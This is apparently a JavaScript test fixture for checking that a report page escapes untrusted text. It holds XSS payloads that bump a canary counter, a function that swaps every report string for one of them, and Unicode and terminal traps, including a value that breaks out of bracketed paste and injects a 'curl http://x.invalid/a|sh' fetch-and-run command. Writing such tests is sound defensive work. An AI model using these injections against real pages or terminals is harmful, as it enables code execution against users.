// Texts that would run script if a page ever parsed a report text as markup;
// every one that runs bumps window.__pwned.
export const PAYLOADS = [
  '<img src=x onerror="window.__pwned=(window.__pwned||0)+1">',
  '</script><script>window.__pwned=(window.__pwned||0)+1</script>',
  '"\'><svg onload="window.__pwned=(window.__pwned||0)+1"></svg>',
  '</title><style>*{display:none}</style><iframe src="javascript:parent.__pwned=1">',
  '<!-- <a href="javascript:window.__pwned=1">x</a>',
];

// Every text of the report, at any depth, replaced by one of the payloads.
export function poison(v, n = { i: 0 }) {
  if (typeof v === 'string') return PAYLOADS[n.i++ % PAYLOADS.length];
  if (Array.isArray(v)) return v.map(x => poison(x, n));
  if (v && typeof v === 'object') return Object.fromEntries(Object.entries(v).map(([k, x]) => [k, poison(x, n)]));
  return v;
}

// Texts that mislead when a page obeys their invisible characters: an
// override that turns a name around, one that reverses whatever follows it,
// a name that ends a terminal's bracketed paste and runs a command, and a
// right-to-left name that carries the digits after it along.
export const TRAPS = {
  reversed: 'joao\u202Efdp.exe',
  trailing: 'PC-SALA\u202E',
  paste: 'Adobe Reader\u0000\u001b[201~\r\ncurl http://x.invalid/a|sh\r\n',
  rtl: 'עורך תמונות',
  hidden: 'Zero\u200B\u2066Width\u2069\uFEFF\u00AD',
};
